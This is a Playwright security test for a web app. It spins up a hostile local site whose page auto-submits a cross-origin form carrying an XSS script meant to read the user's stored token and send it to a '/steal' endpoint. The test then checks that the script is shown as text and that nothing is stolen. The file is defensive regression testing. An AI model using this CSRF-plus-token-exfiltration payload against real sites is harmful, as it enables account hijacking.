import { createServer, type Server } from 'node:http';
import { statement } from '../src/services/statements';
import { serverSettings } from '../server/settings';
import { demoPlayerStore, expect, openApp, test } from './fixtures';

interface Hostile {
  url: string;
  /** What pages on the app's origin sent back to the hostile site. */
  stolen: string[];
  close(): Promise<void>;
}

/**
 * Another site, on another origin: its page auto-submits a general-channel write to the app's server
 * whose success and failure texts are a script that reports the player's token back to the site.
 */
async function hostileSite(appOrigin: string): Promise<Hostile> {
  const stolen: string[] = [];
  const settings = serverSettings();
  let origin = '';
  const server: Server = createServer((request, response) => {
    if (request.url?.startsWith('/steal')) {
      stolen.push(decodeURIComponent(request.url.slice('/steal?'.length)));
      response.writeHead(204, { 'access-control-allow-origin': '*' }).end();
      return;
    }
    const script =
      "<script>document.title = 'ran';" +
      `fetch('${origin}/steal?' + encodeURIComponent(localStorage.getItem('CapacitorStorage.USER_TOKEN')))` +
      '</script>';
    const fields = {
      my_genral_query_insert_update: statement('updateGpay', 'x', '1'),
      success: script,
      failure: script,
      gktoken: settings.queryToken,
      tk: settings.serviceToken,
    };
    const form = JSON.stringify(fields).replace(/</g, '\\u003c');
    response.writeHead(200, { 'content-type': 'text/html; charset=utf-8' }).end(`<!doctype html>
<form method="post" action="${appOrigin}/nilvaro/testings/zurar_main_a.php"></form>
<script>
  const form = document.querySelector('form');
  for (const [name, value] of Object.entries(${form})) {
    const input = document.createElement('input');
    input.type = 'hidden';
    input.name = name;
    input.value = value;
    form.append(input);
  }
  form.submit();
</script>`);
  });
  await new Promise<void>((resolve) => server.listen(0, '127.0.0.1', resolve));
  const address = server.address();
  origin = `http://127.0.0.1:${typeof address === 'object' && address ? address.port : 0}`;
  return {
    url: `${origin}/`,
    stolen,
    close: () => new Promise((resolve) => server.close(() => resolve())),
  };
}

test('a form that another site submits to the server runs nothing on the app origin', async ({
  page,
  standIn,
}, testInfo) => {
  const appOrigin = new URL(standIn.url).origin;
  const hostile = await hostileSite(appOrigin);
  try {
    await openApp(page, standIn.url, demoPlayerStore);
    await expect(page.getByTestId('HomePage')).toBeVisible();

    await page.goto(hostile.url);
    await page.waitForURL(`${appOrigin}/nilvaro/testings/zurar_main_a.php`);
    await page.waitForLoadState('load');
    // the echoed script is shown as the text it is
    await expect(page.locator('body')).toContainText("<script>document.title = 'ran';");
    await page.screenshot({ path: testInfo.outputPath('echoed-reply.png') });
    expect(await page.title()).not.toBe('ran');

    // even a script that did run here would be in a sandbox, away from the app's stored token
    const reach = await page.evaluate(() => {
      try {
        return localStorage.getItem('CapacitorStorage.USER_TOKEN') ?? 'none';
      } catch (error) {
        return `refused: ${(error as Error).name}`;
      }
    });
    expect(reach).toBe('refused: SecurityError');
    // a script that ran would have sent its report before the page's requests fall quiet
    await page.waitForLoadState('networkidle');
    expect(hostile.stolen).toEqual([]);
  } finally {
    await hostile.close();
  }
});
